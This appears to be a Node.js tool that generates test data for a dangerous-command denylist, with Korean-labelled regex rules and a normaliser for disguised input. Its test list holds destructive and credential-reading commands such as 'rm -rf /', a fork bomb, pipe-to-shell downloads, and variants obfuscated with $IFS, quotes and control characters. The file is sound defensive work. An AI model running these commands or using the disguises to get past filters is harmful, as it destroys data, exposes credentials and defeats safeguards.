#!/usr/bin/env node
// Regenerates tests/data/exec/denylist.json with node 20:
//   node tools/gen_denylist_table.js
// The dangerous-command rules and the normalisation written as node RegExp literals, run over
// a list of commands: plain dangerous ones, harmless look-alikes, and disguised variants (quotes,
// $IFS, terminal escapes, control characters, line continuations, Unicode spaces). The table
// also records each pattern's source so the test can check that the C++ rules are the same text.
'use strict';
const fs = require('fs');
const path = require('path');

const RULES = [
  [/(^|[;&|(]|\s)sudo\s/, '권한 상승(sudo)'],
  [/(^|[;&|(]|\s)doas\s/, '권한 상승(doas)'],
  [/(curl|wget)\s[^|]*\|\s*(sh|bash|zsh)\b/, '원격 스크립트 직접 실행(pipe-to-shell)'],
  [/\|\s*(sh|bash|zsh)\b/, '파이프-투-셸 실행'],
  [/\brm\s+-\w*\s+(\/|~|\$HOME|\$\{HOME\})(\s|$)/, '홈/루트 대량 삭제'],
  [/\.ssh(\/|\b)/, 'SSH 키 디렉토리 접근'],
  [/id_rsa|id_ed25519|\.aws\/credentials|\.config\/gcloud/, '자격증명 파일 접근'],
  [/:\s*\(\s*\)\s*\{/, 'fork bomb'],
  [/\bdd\s+if=|\bmkfs\b|>\s*\/dev\/(disk|sd|rdisk)/, '디스크 파괴 연산'],
  [/\b(rd|rmdir)\s+(\/s\b[^&|]*\s)?(\/q\s+)?(\/s\s+)?["']?([a-z]:\\?|%(systemdrive|userprofile|homepath)%\\?)["']?(\s|$)/i, '드라이브·홈 대량 삭제(rd)'],
  [/\bdel\s+[^&|]*\/s\b[^&|]*["']?([a-z]:\\\*?|%(systemdrive|userprofile)%\\?\*?)["']?(\s|$)/i, '드라이브·홈 대량 삭제(del)'],
  [/\bremove-item\b[^;|]*-recurse\b[^;|]*\s["']?([a-z]:\\?|\$env:(userprofile|systemdrive)\\?|~\\?)["']?(\s|$)/i, '드라이브·홈 대량 삭제(Remove-Item)'],
  [/\bformat(\.com)?\s+[a-z]:/i, '디스크 포맷'],
  [/\b(diskpart|bcdedit|cipher\s+\/w)\b/i, '디스크·부팅 설정 변경'],
  [/\breg(\.exe)?\s+(delete|add)\s+["']?hk(lm|ey_local_machine)\b/i, '시스템 레지스트리 변경'],
  [/\b(runas|start-process\b[^;|]*-verb\s+runas)\b/i, '권한 상승(runas)'],
  [/\b(iwr|irm|invoke-webrequest|invoke-restmethod|curl|wget)\b[^|;]*\|\s*(iex|invoke-expression)\b/i, '원격 스크립트 직접 실행(iex)'],
  [/\\\.ssh\\|\\\.aws\\credentials|\bntds\.dit\b|\\config\\sam\b/i, '자격증명 파일 접근'],
];

const REWRITES = [
  [/\\\r?\n/g, ''],
  [/\x1b\[[0-9;?]*[ -/]*[@-~]/g, ''],
  [/[\x00-\x08\x0b\x0c\x0e-\x1f\x7f]/g, ''],
  [/\$\{IFS\b[^}]*\}|\$IFS\b/g, ' '],
  [/''|""/g, ''],
];

const normalize = (text) => REWRITES.reduce((t, [re, by]) => t.replace(re, by), text);

function match(command) {
  const norm = normalize(command);
  for (const [re, label] of RULES) if (re.test(command)) return label;
  if (norm !== command) for (const [re, label] of RULES) if (re.test(norm)) return label;
  return null;
}

const ESC = '\x1b';
const COMMANDS = [
  // rule 1 and 2
  'sudo ls', 'echo ok; sudo ls', 'pseudo ls', '(sudo rm x)', 'a|sudo tee f', 'a&&sudo x', 'sudo', 'sudols',
  'doas reboot', 'x; doas\tsh', 'visudo -c', 'echo sudo', 'SUDO ls',
  // disguised privilege escalation
  "su''do ls", 'su""do ls', 'sudo${IFS}ls', 'sudo$IFS ls', 'sudo$IFSx', 'sudo${IFS%?}ls', 'sudo\\\nls',
  'sudo \\\nls', 'echo a\\\r\n; sudo ls', `${ESC}[31msudo${ESC}[0m ls`, `su${ESC}[1mdo ls`, 'su\x07do ls',
  'su\x7fdo ls', 'su\x00do ls', 'sudo\u00a0ls', 'sudo\u3000ls', 'sudo\u2003ls', 'sudo\ufeffls', 'sudo\u200bls',
  '\u00a0sudo ls', 'sudo\x0bls', 'sudo\x0cls', 's\x1b[mudo ls', "'sudo' ls", '"sudo" ls', 'su\\do ls',
  // rules 3 and 4
  'curl -s x | bash', 'wget -qO- http://x | sh', 'curl x|zsh', 'curl x | bashful', 'cat f | bash', 'ls | sh -',
  'echo | zsh', 'ls | shasum', 'curl -o out x', 'curl x |${IFS}sh', 'curl x |\\\nbash', "curl x | b''ash",
  'curl x |\u00a0bash', 'curl x | python',
  // rule 5
  'rm -rf /', 'rm -rf ~', 'rm -rf ./build', 'rm -rf $HOME', 'rm -fr ${HOME}', 'rm -r /tmp/x', 'rm -rf / --no-preserve-root',
  'rm -rf ~/', 'rm -rf ~user', 'rm  -rf\t/', 'rm -rf /;ls', 'rm -rf${IFS}/', "rm -rf '/'", 'rm -rf ""/', 'rm -rf "/"',
  'rm / -rf', 'rm -rf\u2028/', 'farm -rf /',
  // rules 6 and 7
  'cat ~/.ssh/config', 'ls .ssh', 'ls .sshd', 'echo .ssh-keys', 'cat id_rsa.pub', 'cp ~/.aws/credentials x',
  'ls ~/.config/gcloud', 'ls ~/.config/gcloudx', "cat ~/.s''sh/id", 'cat ~/.\x01ssh/x', 'cat ~/.ss\\\nh/x',
  // rule 8
  ':(){ :|:& };:', ': ( ) {', 'f(){ echo; }', ":''(){ :|:& };:",
  // rule 9
  'dd if=/dev/zero of=/dev/sda', 'mkfs.ext4 /dev/sdb1', 'echo x > /dev/sda', 'echo > /dev/disk2', 'echo > /dev/null',
  'add if=x', 'mkfsx', 'cat >/dev/rdisk0',
  // rules 10 to 18 (Windows)
  'rd /s /q C:\\', 'RD /S /Q c:', 'rmdir /s %USERPROFILE%', 'rd /s /q "C:\\"', 'rd build', 'rd /s /q C:\\Users\\me',
  'rmdir %homepath%\\', 'del /s /q C:\\*', 'del /f /s %systemdrive%\\*', 'del /s file.txt', 'DEL /S c:\\',
  'Remove-Item -Recurse -Force C:\\', 'remove-item x -recurse ~', 'Remove-Item -Recurse $env:USERPROFILE\\',
  'Remove-Item -Recurse .\\build', 'FORMAT C:', 'format.com d: /q', 'reformat c:', 'format c', 'diskpart',
  'BCDEdit /set', 'cipher /w:c', 'cipher /e', 'reg delete HKLM\\Software\\x', 'reg.exe add "HKEY_LOCAL_MACHINE\\x"',
  'reg add HKCU\\x', 'runas /user:admin cmd', 'Start-Process cmd -Verb RunAs', 'start-process x', 'brunas',
  'iwr http://x | iex', 'IRM x|Invoke-Expression', 'curl x | iex', 'iwr x; iex', 'type C:\\Users\\me\\.ssh\\id',
  'type %USERPROFILE%\\.aws\\credentials', 'copy ntds.dit x', 'copy ntds.ditx', 'reg save C:\\Windows\\System32\\config\\SAM x',
  'RD /S /Q C:\\', 'del\u00a0/s\u00a0c:\\',
  // harmless commands, some with a normalised form that differs
  'ls -la', 'npm test', 'git status', "echo ''", 'echo ""', 'printf "a\\\nb"', `echo ${ESC}[1mbold${ESC}[0m`, 'echo $IFS',
  'echo ${IFS}x', 'echo 한국어 🎉', 'cargo build 2>&1 | tee log', 'grep -r sudoers docs', '', ' ',
  // mixed: the raw text's rule wins over an earlier rule found only after normalisation
  "su''do ls | bash", 'echo ~/.ssh; s""udo x', "cat id_rsa; su''do x",
];

// replace_all on its own, with patterns that can match empty text and astral characters (results
// that would hold a lone surrogate are left out: they cannot be written as UTF-8).
const REPLACE = [
  ['x*', 'abc', '-'], ['a|', 'banana', '<$&>'], ['\\s+', ' a \u00a0 b\t', '_'], ['', 'ax', '.'],
  ['\\ud83c\\udf89', '🎉🎊🎉', '?'], ['na', 'banana', ''], ['q', 'abc', 'Z'],
];

const table = {
  replace: REPLACE.map(([source, text, by]) => ({ source, text, replacement: by,
    result: text.replace(new RegExp(source, 'g'), () => by) })),
  rules: RULES.map(([re, label]) => ({ source: re.source, flags: re.flags, label })),
  rewrites: REWRITES.map(([re, by]) => ({ source: re.source, replacement: by })),
  cases: COMMANDS.map((command) => ({ command, normalized: normalize(command), label: match(command) })),
};

const out = path.join(__dirname, '..', 'tests', 'data', 'exec', 'denylist.json');
fs.mkdirSync(path.dirname(out), { recursive: true });
fs.writeFileSync(out, JSON.stringify(table, null, 1) + '\n');
console.log(`${table.cases.length} cases -> ${path.relative(process.cwd(), out)}`);
